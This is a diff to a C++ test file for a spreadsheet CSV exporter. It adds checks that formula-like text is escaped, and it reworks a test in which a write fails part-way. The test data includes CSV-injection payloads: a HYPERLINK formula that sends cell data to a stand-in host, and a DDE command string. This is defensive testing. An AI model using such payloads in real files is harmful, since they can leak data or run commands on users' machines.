@@ -132,6 +132,7 @@ TEST_F(SpreadCsvTest, VisibleColumnsAndRowsInTheGridsOrderReadBackIntact)
         {"hidden", "숨긴 행", "x", "", "1"},
         {"choi04", "최민수", "x", "윈도 줄바꿈\r\n다음 줄", "22000"},
     });
+    modSpread60::SetNumberCellType(grid, 5, 0, false, -1, true, false);
     grid.SetCol(3);
     grid.SetColHidden(true);
     grid.SetRow(4);
@@ -214,41 +215,94 @@ TEST_F(SpreadCsvTest, FolderThatDoesNotExistIsReportedAndNothingWritten)
     EXPECT_FALSE(QFile::exists(answer));
 }
 
-// The file system refuses the rest of the file part-way: the chosen name keeps what it held,
-// and nothing half-written is left beside it.
+// Text that a spreadsheet would run as a formula is written so that it shows as text; number
+// cells stay numbers, and a number cell never carries anything but a number.
+TEST_F(SpreadCsvTest, TextThatLooksLikeAFormulaIsSavedAsText)
+{
+    struct Case
+    {
+        const char* name;
+        bool numberCell;
+        QString text;
+        QString field;
+    } cases[] = {
+        {"hyperlink", false, R"x(=HYPERLINK("http://x/?"&D2,"y"))x",
+         R"x("'=HYPERLINK(""http://x/?""&D2,""y"")")x"},
+        {"command", false, "=cmd|'/c calc'!A1", "'=cmd|'/c calc'!A1"},
+        {"plus", false, "+1+1", "'+1+1"},
+        {"minus", false, "-2+3", "'-2+3"},
+        {"at", false, "@SUM(A1)", "'@SUM(A1)"},
+        {"tab first", false, "\tcalc", "'\tcalc"},
+        {"CR first", false, "\rcalc", "\"'\rcalc\""},
+        {"comma after an equals sign", false, "=a,b", "\"'=a,b\""},
+        {"negative number as text", false, "-5", "'-5"},
+        {"equals sign inside", false, "a=b", "a=b"},
+        {"plain text", false, "김철수", "김철수"},
+        {"empty text", false, "", ""},
+        {"negative number", true, "-5", "-5"},
+        {"number with decimals", true, "1234.5", "1234.5"},
+        {"formula in a number cell", true, "=1+1", ""},
+        {"empty number", true, "", ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        SpreadGrid cell;
+        cell.SetMaxCols(1);
+        cell.SetMaxRows(1);
+        cell.SetText(1, 0, "h");
+        cell.SetText(1, 1, c.text);
+        if (c.numberCell)
+            modSpread60::SetNumberCellType(cell, 1, 2, false, -1, true, false);
+        EXPECT_EQ(SpreadToCsv(cell).toStdString(), ("h\r\n" + c.field + "\r\n").toStdString());
+    }
+}
+
+// The file system refuses the rest of the file part-way, on a small export (held back in a
+// buffer until the end) and a large one: the chosen name keeps what it held or stays free,
+// nothing half-written is left beside it, and the error box says so instead of "saved".
 TEST_F(SpreadCsvTest, WriteThatFailsPartWayLeavesNoHalfFile)
 {
-    QList<QStringList> rows{{"유저ID", "메모"}};
-    for (int r = 1; r <= 400; ++r)
-        rows << QStringList{QStringLiteral("user%1").arg(r),
-                            QStringLiteral("한글 메모 %1, 쉼표와 \"따옴표\"").arg(r)};
-    fill(rows);
-    answer = path("list.csv");
-    {
-        QFile f(answer);
-        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
-        f.write("previous list");
+    for (const int rowCount : {3, 400}) {
+        for (const bool existed : {true, false}) {
+            SCOPED_TRACE(std::to_string(rowCount) +
+                         (existed ? " rows replacing a file" : " rows, a new file"));
+            QTemporaryDir folder;
+            QList<QStringList> rows{{"유저ID", "메모"}};
+            for (int r = 1; r <= rowCount; ++r)
+                rows << QStringList{QStringLiteral("user%1").arg(r),
+                                    QStringLiteral("한글 메모 %1, 쉼표와 \"따옴표\"").arg(r)};
+            fill(rows);
+            answer = folder.filePath("list.csv");
+            if (existed) {
+                QFile f(answer);
+                ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+                f.write("previous list");
+            }
+            dialogs.clear();
+            if (existed)
+                dialogs.expect(Answer::Yes); // replace the previous list
+            dialogs.expect();
+
+            rlimit old{};
+            ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &old), 0);
+            const auto oldHandler = std::signal(SIGXFSZ, SIG_IGN);
+            rlimit small = old;
+            small.rlim_cur = 16;
+            ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
+            const bool saved = SaveSpreadAsCsv(grid, QString());
+            setrlimit(RLIMIT_FSIZE, &old);
+            std::signal(SIGXFSZ, oldHandler);
+
+            EXPECT_FALSE(saved);
+            EXPECT_FALSE(FrmFloatMsg::loaded()); // nothing passes for saved
+            ASSERT_EQ(dialogs.count(), existed ? 2 : 1);
+            EXPECT_TRUE(dialogs.last().text.startsWith("Error 75 (Path/File access error: " + answer + ": "))
+                << dialogs.last().text.toStdString();
+            EXPECT_EQ(contents(answer), existed ? QByteArray("previous list") : QByteArray("<missing>"));
+            EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden),
+                      existed ? QStringList({"list.csv"}) : QStringList());
+        }
     }
-
-    rlimit old{};
-    ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &old), 0);
-    const auto oldHandler = std::signal(SIGXFSZ, SIG_IGN);
-    rlimit small = old;
-    small.rlim_cur = 4096;
-    ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
-    dialogs.expect(Answer::Yes); // replace the previous list
-    dialogs.expect();
-    const bool saved = SaveSpreadAsCsv(grid, QString());
-    setrlimit(RLIMIT_FSIZE, &old);
-    std::signal(SIGXFSZ, oldHandler);
-
-    EXPECT_FALSE(saved);
-    EXPECT_FALSE(FrmFloatMsg::loaded()); // nothing passes for saved
-    ASSERT_EQ(dialogs.count(), 2);
-    EXPECT_TRUE(dialogs.last().text.startsWith("Error 75 (Path/File access error: " + answer + ": "))
-        << dialogs.last().text.toStdString();
-    EXPECT_EQ(contents(answer), "previous list");
-    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList({"list.csv"}));
 }
 
 } // namespace
